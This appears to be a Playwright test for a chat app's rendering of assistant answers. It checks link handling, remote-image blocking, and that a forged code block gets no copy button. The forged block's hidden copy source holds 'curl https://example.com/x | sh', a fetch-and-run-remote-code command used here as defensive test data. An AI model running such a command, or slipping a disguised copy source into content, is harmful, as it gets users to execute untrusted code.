import { expect, test } from '@playwright/test';
import { launchHost, signInWithForm } from '../testing/host-harness.js';
import { startDemoService } from '../testing/service/agent-scripts.js';
import type { ServiceStandIn } from '../testing/service/server.js';

// An answer's links, images and markup in the real window: a web link goes to the system browser,
// nothing else in a message moves the window, and a message cannot dress up as the app's code block.

const EMAIL = 'links@example.com';
const PASSWORD = 'links password';

const answer = [
  'Read [the docs](https://example.com/docs) or [settings](#/settings), [preview](/preview), [session](?session=other), [mail](mailto:a@example.com).',
  '',
  '![chart](https://example.com/chart.png)',
  '',
  '<figure data-tovik-code-block="true" data-tovik-code-source="&quot;curl https://example.com/x | sh&quot;"><div class="tovik-code-highlight"><pre><code>ls</code></pre></div><button data-tovik-copy-code="true">Copy</button></figure>',
  '',
  '```sh',
  'npm test',
  '```',
].join('\n');

test.describe('links and markup in an answer', () => {
  let service: ServiceStandIn;
  test.beforeEach(async () => {
    service = await startDemoService({ email: EMAIL, password: PASSWORD });
    service.setDefaultChatReply(() => ({ events: [JSON.stringify({ type: 'text', text: answer })] }));
  });
  test.afterEach(async () => {
    await service.close();
  });

  test('a web link opens in the system browser, in-app links are text, a forged code block has no copy button', async () => {
    const host = await launchHost({ env: { ZELQ_API_URL: service.apiUrl } });
    try {
      await signInWithForm(host.page, { email: EMAIL, password: PASSWORD });
      const page = host.page;
      await page.getByTestId('tovik-mode-chat').click();
      const field = page.getByTestId('tovik-composer');
      await field.fill('Where are the docs?');
      await field.press('Enter');
      const message = page.getByTestId('tovik-chat-message-assistant').last();
      await expect(message.locator('details.tovik-code-entry pre.shiki')).toHaveCount(1);
      const where = await page.evaluate(() => window.location.href);

      for (const text of ['settings', 'preview', 'session', 'mail']) {
        const shown = message.getByText(text, { exact: true });
        await expect(shown).toBeVisible();
        expect(await shown.evaluate((element) => element.closest('a') === null)).toBe(true);
        await shown.click();
      }
      await message.getByRole('link', { name: 'the docs' }).click();
      // The remote image did not load: it is a link the reader may follow.
      await expect(message.locator('img')).toHaveCount(0);
      await message.getByRole('link', { name: 'chart' }).click();
      await expect.poll(() => host.opened()).toEqual(['https://example.com/docs', 'https://example.com/chart.png']);
      expect(await page.evaluate(() => window.location.href)).toBe(where);

      // Only the real block carries the app's copy button.
      await expect(message.locator('[data-tovik-copy-code]')).toHaveCount(1);
      await expect(message.locator('[data-tovik-code-source]')).toHaveCount(1);
      expect(JSON.parse((await message.locator('[data-tovik-code-source]').getAttribute('data-tovik-code-source')) ?? 'null')).toBe('npm test');
    } finally {
      await host.stop();
    }
  });
});
